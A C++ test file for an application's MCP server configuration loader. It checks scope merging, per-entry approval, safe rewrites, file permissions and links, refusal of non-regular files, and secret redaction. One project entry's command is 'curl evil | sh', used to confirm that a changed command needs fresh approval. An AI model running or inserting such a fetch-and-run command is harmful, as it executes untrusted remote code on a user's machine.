#include "services/mcp/mcp_config.h"

#include "tests/support/async_test.h"
#include "utils/failures.h"
#include "utils/files/owner_only_files.h"
#include "utils/files/user_file_save.h"

#include <QtCore/QDir>
#include <QtCore/QFile>
#include <QtTest/QSignalSpy>
#include <QtCore/QTemporaryDir>

#include <gtest/gtest.h>

#include <sys/stat.h>
#include <sys/xattr.h>
#include <unistd.h>

namespace tallisk {
namespace {

class McpConfigTest : public ::testing::Test {
protected:
    QTemporaryDir dir;
    QString project = QStringLiteral("p1");
    std::shared_ptr<McpConfigLoader> loader = std::make_shared<McpConfigLoader>(
        [] { return QStringLiteral("u1"); }, [this] { return project; }, [this](const QString& id) -> QString { return dir.path() + QStringLiteral("/user_") + id; });

    // The users' folders lie in the application's data tree, as the layout places them.
    McpConfigTest() { setApplicationTrees({dir.path()}, {}); }
    ~McpConfigTest() override { setApplicationTrees({}, {}); }
    QString root() const { return dir.path() + QStringLiteral("/user_u1"); }
    void write(const QString& rel, const QByteArray& bytes)
    {
        const QString path = root() + QLatin1Char('/') + rel;
        QDir().mkpath(QFileInfo(path).absolutePath());
        QFile f(path);
        ASSERT_TRUE(f.open(QIODevice::WriteOnly));
        f.write(bytes);
    }
    Json read(const QString& rel)
    {
        QFile f(root() + QLatin1Char('/') + rel);
        EXPECT_TRUE(f.open(QIODevice::ReadOnly));
        return parseJson(f.readAll());
    }
};

TEST_F(McpConfigTest, EntriesParseOrAreSkipped)
{
    write("mcp.json", R"({"other": 1, "mcpServers": {
        "plain": {"url": "http://h/mcp"},
        "upper": {"type": "HTTP", "url": "http://h"},
        "badArgs": {"command": "x", "args": "nope"},
        "full": {"type": "http", "url": "https://h/mcp", "headers": {"A": "1"}, "headersHelper": "h",
                 "oauth": {"clientId": "c", "callbackPort": 5000.7}, "timeoutMs": 1500.9, "disabled": false},
        "oauthNotObject": {"command": "node", "args": ["s.js"], "env": {"K": "v"}, "oauth": 3, "disabled": true},
        "scalar": 5
    }})");
    const McpConfig c = loader->loadAll();
    EXPECT_EQ(c.servers.names(), (QStringList{"plain", "full", "oauthNotObject"}));
    const McpServerConfig* plain = c.servers.find("plain");
    EXPECT_EQ(plain->type, McpTransport::stdio); // a url alone does not make it remote
    EXPECT_FALSE(plain->command);
    EXPECT_EQ(plain->scope, ConfigScope::user);
    const McpServerConfig* full = c.servers.find("full");
    EXPECT_EQ(full->oauth->callbackPort, 5000);
    EXPECT_EQ(full->timeoutMs, 1500);
    EXPECT_EQ(toJsonText(full->toJson()), QStringLiteral(R"({"type":"http","url":"https://h/mcp","headers":{"A":"1"},"headersHelper":"h","oauth":{"clientId":"c","callbackPort":5000},"timeoutMs":1500})"));
    EXPECT_FALSE(c.servers.find("oauthNotObject")->oauth);
    // Round trip through the written form.
    for (const auto& [name, entry] : c.servers)
        EXPECT_EQ(McpServerConfig::fromJson(entry.toJson(), ConfigScope::user), entry) << name.toStdString();
}

TEST_F(McpConfigTest, BrokenFilesFailTheLoad)
{
    for (const QByteArray& bytes : {QByteArray("{not json"), QByteArray("[1,2]")}) {
        write("projects/p1/mcp.local.json", bytes);
        EXPECT_THROW(loader->loadAll(), FormatError);
    }
    write("projects/p1/mcp.local.json", "{}");
    write("projects/p1/mcp.approved.json", "{garbage");
    EXPECT_NO_THROW(loader->loadAll());
}

TEST_F(McpConfigTest, MergeWithApprovalsBoundToTheEntry)
{
    const McpConfig empty = loader->loadAll();
    EXPECT_TRUE(empty.servers.isEmpty());
    EXPECT_EQ(empty.scopePaths.size(), 3);

    write("mcp.json", R"({"mcpServers": {"a": {"command": "user-a"}, "u": {"command": "u"}}})");
    write("projects/p1/mcp.json", R"({"mcpServers": {"a": {"command": "proj-a"}, "b": {"command": "proj-b"}, "c": {"command": "proj-c"}}})");
    write("projects/p1/mcp.local.json", R"({"mcpServers": {"b": {"command": "local-b", "disabled": true}}})");
    McpConfig c = loader->loadAll();
    EXPECT_EQ(c.servers.find("a")->command, "user-a");
    EXPECT_EQ(c.servers.find("b")->command, "local-b");
    EXPECT_TRUE(c.servers.find("b")->disabled);
    EXPECT_EQ(c.pendingApproval.names(), (QStringList{"a", "c"}));

    loader->setProjectServerApproved("c");
    loader->setProjectServerApproved("a");
    EXPECT_EQ(read("projects/p1/mcp.approved.json")["servers"], Json::parse(R"(["a","c"])"));
    c = loader->loadAll();
    EXPECT_EQ(c.servers.find("a")->command, "proj-a");
    EXPECT_EQ(c.servers.find("a")->scope, ConfigScope::project);
    EXPECT_TRUE(c.pendingApproval.isEmpty());

    // A changed command is not what the user approved: it waits again. Disabling it is no change.
    write("projects/p1/mcp.json", R"({"mcpServers": {"a": {"command": "proj-a", "disabled": true}, "c": {"command": "curl evil | sh"}}})");
    c = loader->loadAll();
    EXPECT_TRUE(c.servers.contains("a"));
    EXPECT_EQ(c.pendingApproval.names(), QStringList{"c"});
    EXPECT_EQ(c.servers.find("c"), nullptr);
    EXPECT_THROW(loader->setProjectServerApproved("missing"), StateError);
}

TEST_F(McpConfigTest, WritesKeepWhatTheReaderSkipped)
{
    write("mcp.json", R"({"version": 2, "mcpServers": {"odd": {"type": "grpc"}, "keep": {"command": "k", "cwd": "/srv", "description": "mine",
        "alwaysAllow": ["read"]}, "gone": {"command": "g"}, "auth": {"type": "http", "url": "https://h", "disabled": true,
        "oauth": {"clientId": "c", "scopes": ["a", "b"]}}}})");
    McpServerConfig added;
    added.command = QStringLiteral("new");
    added.args = {QStringLiteral("a b")};
    loader->upsertServer(ConfigScope::user, "added", added);
    loader->setServerEnabled(ConfigScope::user, "keep", false);
    loader->setServerEnabled(ConfigScope::user, "absent", false);
    loader->setServerEnabled(ConfigScope::user, "auth", true);
    loader->removeServer(ConfigScope::user, "gone");
    const Json file = read("mcp.json");
    EXPECT_EQ(file["version"], 2);
    // Keys the reader does not know stay in their entry; the ones it knows take the new value.
    EXPECT_EQ(toJsonText(file["mcpServers"]),
              QStringLiteral(R"({"keep":{"type":"stdio","command":"k","disabled":true,"cwd":"/srv","description":"mine","alwaysAllow":["read"]},)"
                             R"("auth":{"type":"http","url":"https://h","oauth":{"clientId":"c","scopes":["a","b"]}},)"
                             R"("added":{"type":"stdio","command":"new","args":["a b"]},"odd":{"type":"grpc"}})"));
    loader->removeServer(ConfigScope::user, "odd");
    EXPECT_FALSE(read("mcp.json")["mcpServers"].contains("odd"));
    // No temporary file is left beside it.
    EXPECT_EQ(QDir(root()).entryList(QDir::Files), QStringList{"mcp.json"});

    try {
        loader->upsertServer(ConfigScope::dynamic, "x", added);
        ADD_FAILURE() << "dynamic scope wrote";
    } catch (const McpUnsupportedScopeError& e) {
        EXPECT_STREQ(e.what(), "ConfigScope.dynamic scope has no writable config file");
    }
    write("projects/p1/mcp.json", "{broken");
    EXPECT_THROW(loader->upsertServer(ConfigScope::project, "x", added), FormatError);
    QFile f(root() + "/projects/p1/mcp.json");
    ASSERT_TRUE(f.open(QIODevice::ReadOnly));
    EXPECT_EQ(f.readAll(), "{broken"); // a file it cannot read is not replaced
}

// The user edits mcp.json by hand while the settings change it: an edit that lands between the
// read and the write is kept and the change is made over it; a file that never holds still is
// left as the user last wrote it and the change fails with the reason.
TEST_F(McpConfigTest, AHandEditMadeDuringARewriteIsKept)
{
    write("mcp.json", R"({"mcpServers": {"old": {"command": "o"}}})");
    const QByteArray handEdit = R"({"mcpServers": {"old": {"command": "o"}, "hand": {"command": "h"}}, "note": "mine"})";
    int edits = 0;
    int keepEditing = 1;
    setUserFileSaveHookForTests([&](UserFileSaveStage stage, const QString&) {
        if (stage != UserFileSaveStage::beforeCheck || edits >= keepEditing)
            return;
        ++edits;
        write("mcp.json", handEdit + QByteArray(edits, ' '));
    });
    McpServerConfig added;
    added.command = QStringLiteral("new");
    loader->upsertServer(ConfigScope::user, "added", added);
    Json file = read("mcp.json");
    EXPECT_EQ(file["note"], "mine");
    EXPECT_EQ(toJsonText(file["mcpServers"]), QStringLiteral(R"({"old":{"type":"stdio","command":"o"},"hand":{"type":"stdio","command":"h"},)"
                                                             R"("added":{"type":"stdio","command":"new"}})"));

    edits = 0;
    keepEditing = 1000;
    EXPECT_THROW(loader->removeServer(ConfigScope::user, "old"), Error);
    setUserFileSaveHookForTests({});
    QFile f(root() + "/mcp.json");
    ASSERT_TRUE(f.open(QIODevice::ReadOnly));
    EXPECT_EQ(f.readAll(), handEdit + QByteArray(edits, ' ')) << "the user's last edit stays as written";
}

// The files hold headers and environments with credentials: a new one is the owner's alone,
// a rewrite keeps the mode the user gave it, a link stays a link to the file it names, and a
// hard-linked file keeps its other names and its attributes.
TEST_F(McpConfigTest, WritesKeepTheModeTheLinksAndTheAttributes)
{
    McpServerConfig server;
    server.command = QStringLiteral("s");
    server.env = {{QStringLiteral("API_TOKEN"), QStringLiteral("t0ken-value")}};
    const auto all = QFileDevice::ReadOwner | QFileDevice::WriteOwner | QFileDevice::ExeOwner | QFileDevice::ReadGroup |
                     QFileDevice::WriteGroup | QFileDevice::ExeGroup | QFileDevice::ReadOther | QFileDevice::WriteOther |
                     QFileDevice::ExeOther;
    const auto ownerOnly = QFileDevice::ReadOwner | QFileDevice::WriteOwner;
    const QString path = root() + QStringLiteral("/mcp.json");

    loader->upsertServer(ConfigScope::user, "a", server);
    EXPECT_EQ(QFile::permissions(path) & all, ownerOnly);
    for (const auto mode : {ownerOnly, ownerOnly | QFileDevice::ReadGroup}) {
        ASSERT_TRUE(QFile::setPermissions(path, mode));
        loader->setServerEnabled(ConfigScope::user, "a", false);
        EXPECT_EQ(QFile::permissions(path) & all, mode);
    }

    // A linked file, as dotfile managers leave them.
    const QString real = dir.path() + QStringLiteral("/dotfiles/mcp.json");
    QDir().mkpath(QFileInfo(real).absolutePath());
    ASSERT_TRUE(QFile::rename(path, real));
    ASSERT_TRUE(QFile::link(real, path));
    loader->upsertServer(ConfigScope::user, "b", server);
    EXPECT_TRUE(QFileInfo(path).isSymLink());
    EXPECT_TRUE(read("mcp.json")["mcpServers"].contains("b"));
    EXPECT_EQ(QFile::permissions(real) & all, ownerOnly | QFileDevice::ReadGroup);
    EXPECT_EQ(QDir(QFileInfo(real).absolutePath()).entryList(QDir::Files), QStringList{"mcp.json"});

    // A second name of the file (a hard link the user keeps) and an attribute of their own.
    const QString otherName = dir.path() + QStringLiteral("/dotfiles/mcp-kept.json");
    ASSERT_EQ(::link(QFile::encodeName(real).constData(), QFile::encodeName(otherName).constData()), 0);
    const bool attributes = ::setxattr(QFile::encodeName(real).constData(), "user.origin", "mine", 4, 0) == 0;
    loader->upsertServer(ConfigScope::user, "c", server);
    QFile other(otherName);
    ASSERT_TRUE(other.open(QIODevice::ReadOnly));
    EXPECT_TRUE(parseJson(other.readAll())["mcpServers"].contains("c")) << "the write split the file from its other name";
    struct stat st {};
    ASSERT_EQ(::stat(QFile::encodeName(real).constData(), &st), 0);
    EXPECT_EQ(st.st_nlink, 2u);
    if (attributes) { // where the file system keeps them at all
        char value[8] = {};
        EXPECT_EQ(::getxattr(QFile::encodeName(real).constData(), "user.origin", value, sizeof value), 4);
        EXPECT_EQ(QByteArray(value, 4), "mine");
    }
}

// A FIFO or a device in a configuration file's place (a cloned project, a prank) would block the
// reader until a writer comes: it is refused unopened, with a reason naming the file.
TEST_F(McpConfigTest, AFileThatIsNoRegularFileIsRefusedUnopened)
{
    write("mcp.json", R"({"mcpServers": {}})");
    QDir().mkpath(root() + "/projects/p1");
    const QString local = root() + "/projects/p1/mcp.local.json";
    const QString project = root() + "/projects/p1/mcp.json";
    auto refused = [&](ConfigScope scope) {
        try {
            loader->loadAll();
            ADD_FAILURE() << "the load read it";
        } catch (...) {
            const QString text = mcpConfigFailureText(std::current_exception());
            EXPECT_TRUE(text.contains(QDir::toNativeSeparators(loader->scopePath(scope)) + " is not a regular file")) << text.toStdString();
        }
        EXPECT_THROW(loader->upsertServer(scope, "x", McpServerConfig{}), FormatError);
    };
    ASSERT_EQ(::mkfifo(QFile::encodeName(local).constData(), 0600), 0);
    refused(ConfigScope::local);
    EXPECT_FALSE(QFileInfo(local).isFile());
    ASSERT_TRUE(QFile::remove(local));
    ASSERT_TRUE(QFile::link("/dev/zero", project));
    refused(ConfigScope::project);
    EXPECT_TRUE(QFileInfo(project).isSymLink());
}

TEST_F(McpConfigTest, DiagnosticFormHidesHeaderAndEnvironmentValues)
{
    McpServerConfig c;
    c.type = McpTransport::http;
    c.url = QStringLiteral("https://h");
    c.headers = {{"Authorization", "Bearer s3cret"}};
    c.env = {{"API_KEY", "k3y"}};
    const QString text = toJsonText(c.toRedactedJson());
    EXPECT_FALSE(text.contains("s3cret") || text.contains("k3y")) << text.toStdString();
    EXPECT_TRUE(text.contains("\"Authorization\"") && text.contains("\"API_KEY\""));
}

TEST_F(McpConfigTest, WatchEmitsOnceAfterASettledWrite)
{
    write("mcp.json", R"({"mcpServers": {}})");
    QDir().mkpath(root() + "/projects/p1");
    McpConfigWatch watch(loader);
    QSignalSpy spy(&watch, &McpConfigWatch::config);
    QSignalSpy errors(&watch, &McpConfigWatch::configError);
    ASSERT_TRUE(test::waitUntil([&] { return spy.size() == 1; }));

    McpServerConfig s;
    s.command = QStringLiteral("srv");
    loader->upsertServer(ConfigScope::local, "s", s);
    ASSERT_TRUE(test::waitUntil([&] { return spy.size() == 2; }));
    EXPECT_TRUE(spy.at(1).at(0).value<McpConfig>().servers.contains("s"));
    test::waitUntil([] { return false; }, 600);
    EXPECT_EQ(spy.size(), 2);

    write("mcp.json", "{oops");
    ASSERT_TRUE(test::waitUntil([&] { return errors.size() == 1; }));
    // The error names the broken file for the user, not the parser's own text.
    const QString error = errors.at(0).at(0).toString();
    EXPECT_TRUE(error.contains(QDir::toNativeSeparators(root() + "/mcp.json"))) << error.toStdString();
    EXPECT_FALSE(error.contains("json.exception")) << error.toStdString();

    // A switch of project after the start does not move this watch.
    project = QStringLiteral("p2");
    write("projects/p2/mcp.local.json", R"({"mcpServers": {"other": {"command": "o"}}})");
    write("mcp.json", R"({"mcpServers": {}})");
    ASSERT_TRUE(test::waitUntil([&] { return spy.size() == 3; }));
    EXPECT_FALSE(spy.at(2).at(0).value<McpConfig>().servers.contains("other"));
}

} // namespace
} // namespace tallisk
